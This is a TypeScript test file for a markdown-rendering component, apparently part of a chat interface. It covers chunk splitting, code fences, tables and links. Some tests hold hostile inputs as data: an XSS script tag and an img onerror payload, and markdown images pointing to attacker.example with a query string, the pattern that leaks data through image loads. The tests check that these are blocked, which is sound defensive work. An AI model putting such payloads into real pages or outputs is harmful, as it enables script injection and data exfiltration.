import { afterEach, describe, expect, it, vi } from 'vitest';

import { cleanupUi, renderUi } from '../testing/render';
import { splitMarkdownChunks } from './chunks';
import { WrappedText } from './WrappedText';
import { CONDITION_WAIT } from '../../core/testing/waits';

afterEach(cleanupUi);

describe('splitMarkdownChunks', () => {
  it.each([
    ['blank lines end chunks', 'one\ntwo\n\n\nthree', ['one\ntwo', 'three']],
    ['a heading directly after a paragraph line starts a chunk', 'para\n# Title\nbody', ['para', '# Title\nbody']],
    ['a fence is one chunk, blank lines and headings kept', 'intro\n```py\na\n\n# not a heading\n```\nafter', ['intro', '```py\na\n\n# not a heading\n```', 'after']],
    ['an indented fence counts', 'x\n  ```\ncode\n  ```', ['x', '  ```\ncode\n  ```']],
    ['an open fence at the end is closed', 'text\n```js\nconst a = 1;', ['text', '```js\nconst a = 1;\n```']],
    ['an open fence with no body yet is closed', '```', ['```\n```']],
    ['an earlier open fence is not touched when text follows a closed one', '```\na\n```', ['```\na\n```']],
    ['empty text has no chunks', '', []],
  ])('%s', (_name, text, expected) => {
    expect(splitMarkdownChunks(text)).toEqual(expected);
  });
});

const renderedHtml = (container: HTMLElement) => container.querySelector('[data-font]') as HTMLElement;

describe('WrappedText', () => {
  it('renders a stream that ends inside a code fence closed, and re-renders only the growing chunk', () => {
    const seen: string[] = [];
    const renderText = vi.fn((text: string) => {
      seen.push(text);
      return undefined;
    });
    const start = 'First paragraph\n\n```ts\nconst a = 1;';
    const { container, rerender } = renderUi(<WrappedText text={start} renderText={renderText} />);
    const root = renderedHtml(container);
    expect(root.querySelector('pre code')?.textContent).toBe('const a = 1;');
    expect(root.textContent).toContain('ts');
    expect(seen.filter((text) => text === 'First paragraph')).toHaveLength(1);

    rerender(<WrappedText text={`${start}\n\`\`\``} renderText={renderText} />);
    rerender(<WrappedText text={`${start}\n\`\`\`\n\nMore`} renderText={renderText} />);
    // The first paragraph and the now-closed code block kept their rendering.
    expect(seen.filter((text) => text === 'First paragraph')).toHaveLength(1);
    expect(seen.filter((text) => text === 'More')).toHaveLength(1);
    expect(root.querySelectorAll('pre')).toHaveLength(1);
  });

  it('skips raw HTML', () => {
    const { container } = renderUi(
      <WrappedText text={'<script>window.hacked = true</script>\n\nSome <b>bold</b> and <img src=x onerror="alert(1)"> text'} />,
    );
    const root = renderedHtml(container);
    expect(root.querySelector('script, b, img')).toBeNull();
    expect(root.textContent).toContain('Some');
    expect(root.textContent).not.toContain('hacked');
  });

  it('renders GFM tables in a wrapper, links in a new window and inline code through renderText', () => {
    const { container } = renderUi(
      <WrappedText
        text={'| a | b |\n|---|---|\n| 1 | 2 |\n\nSee [docs](https://example.org) and `cite:x`'}
        renderText={(text, key) => (key === 'inline-code' ? <mark>{text}</mark> : undefined)}
        font="body"
        textInset
      />,
    );
    const root = renderedHtml(container);
    expect(root.dataset.font).toBe('body');
    expect(root.dataset.textInset).toBe('true');
    expect(root.querySelector('div > table td')?.textContent).toBe('1');
    const link = root.querySelector('a') as HTMLAnchorElement;
    expect(link.target).toBe('_blank');
    expect(link.rel).toBe('noreferrer');
    expect(root.querySelector('mark')?.textContent).toBe('cite:x');
  });

  it('labels a code block without a language "text" and drops one trailing newline', () => {
    const { container } = renderUi(<WrappedText text={'```\nline one\nline two\n\n```'} />);
    const root = renderedHtml(container);
    expect(root.querySelector('pre code')?.textContent).toBe('line one\nline two\n');
    expect(root.textContent?.startsWith('text')).toBe(true);
    expect(root.querySelector('button[aria-label="Copy code"]')).not.toBeNull();
  });
});

describe('WrappedText images', () => {
  it('a remote image in an answer is a button with its alt text until clicked; a local one is shown', async () => {
    const text = '![secret](https://attacker.example/?q=text) ![](//attacker.example/b) ![logo](data:image/png;base64,AAAA)';
    const { container } = renderUi(<WrappedText text={text} />);
    expect(container.querySelectorAll('img[src*="attacker"]')).toHaveLength(0);
    const buttons = [...container.querySelectorAll('button[data-remote-image]')];
    expect(buttons.map((b) => b.textContent)).toEqual(['secret', 'Image']);
    expect(container.querySelector('img[alt="logo"]')).not.toBeNull();
    (buttons[0] as HTMLButtonElement).click();
    await vi.waitFor(() => expect(container.querySelector('img[src="https://attacker.example/?q=text"]')).not.toBeNull(), CONDITION_WAIT);
  });
});

